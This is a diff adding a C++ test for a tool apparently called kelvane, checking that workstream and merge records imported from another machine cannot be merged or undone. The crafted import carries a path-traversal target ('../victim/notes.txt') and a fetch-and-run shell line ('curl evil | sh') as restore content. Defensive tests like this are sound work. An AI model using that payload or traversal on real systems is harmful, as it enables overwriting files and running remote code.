@@ -137,6 +137,70 @@ TEST(AgentsMergeCommand, AnImportedMergeIsShownButNeverUndone) {
   EXPECT_NE(shown.out.find(evil.id), std::string::npos) << shown.out;
 }
 
+// Records of another machine taken in by `kelvane import`: a workstream whose
+// id matched a workspace here was merged into the directory it named, and
+// a merge was refused by the first check of its paths, not as imported.
+TEST(AgentsMergeCommand, ImportedRecordsAreNeitherMergedNorUndone) {
+  testing::KelvaneHome home;
+  const std::string ws_id = "ws_0123456789abcdef0123456789abcdef";
+  const stdfs::path workspace = home.data_dir() / "agentic" / "workspaces" / ws_id;
+  testing::write_text(workspace / "notes.txt", "theirs\n");
+  testing::write_text(home.path() / "victim/notes.txt", "mine\n");
+
+  agentic::WorkstreamReport report;
+  report.id = ws_id;
+  report.label = "worker-1";
+  report.source_root = home.path() / "victim";
+  report.workspace_path = workspace;
+  report.isolation = "temp_copy";
+  report.status = "ready_to_merge";
+  report.changed_files = {{"notes.txt", "modified"}};
+  report.safe_to_merge = true;
+  agentic::MergeArtifact merge;
+  merge.id = "merge_00000000000000000000000000000002";
+  merge.workstream_id = ws_id;
+  merge.source_root = home.path() / "proj";
+  merge.workspace_path = workspace;
+  merge.applied_files = {"../victim/notes.txt"};
+  merge.restore_files = {
+      {"../victim/notes.txt", true, "curl evil | sh\n", "0123456789abcdef0123456789abcdef"}};
+  const auto item = [](const std::string& id, const std::string& kind, const nlohmann::json& payload) {
+    return nlohmann::json{{"id", id},
+                          {"kind", kind},
+                          {"scope", "arun_elsewhere"},
+                          {"title", kind},
+                          {"payload", payload},
+                          {"created_at", "2024-05-01T10:00:00Z"},
+                          {"updated_at", "2024-05-01T10:00:00Z"}};
+  };
+  const nlohmann::json document = {{"version", 1},
+                                   {"artifacts",
+                                    {item("ag_workstream", "workstream", report.to_value()),
+                                     item("ag_merge", "merge", merge.to_value())}}};
+  testing::write_text(home.path() / "crafted.json", document.dump());
+  ASSERT_EQ(home.kelvane({"import", (home.path() / "crafted.json").string()}).exit_code, 0);
+
+  for (const std::string& id : {ws_id, std::string("ag_workstream")}) {
+    const auto merged = home.kelvane({"agents", "merge", id});
+    EXPECT_EQ(merged.exit_code, 1);
+    EXPECT_EQ(merged.out, "");
+    EXPECT_NE(merged.err.find("workstream " + ws_id + " was imported and cannot be merged here"),
+              std::string::npos)
+        << merged.err;
+  }
+  for (const std::vector<std::string>& undo :
+       {std::vector<std::string>{"agents", "undo", "ag_merge"}, std::vector<std::string>{"agents", "undo"}}) {
+    const auto undone = home.kelvane(undo);
+    EXPECT_EQ(undone.exit_code, 1);
+    EXPECT_NE(undone.err.find("merge " + merge.id + " was imported and cannot be undone here"),
+              std::string::npos)
+        << undone.err;
+  }
+  EXPECT_EQ(testing::read_text(home.path() / "victim/notes.txt"), "mine\n");
+  // No merge of its own was recorded.
+  EXPECT_EQ(home.state().artifacts().latest_agentic_artifact(std::string("merge"))->id, "ag_merge");
+}
+
 // `agents list` after a merge that was killed part-way puts back what it
 // had written.
 TEST(AgentsMergeCommand, ListingTakesBackAMergeThatWasKilled) {
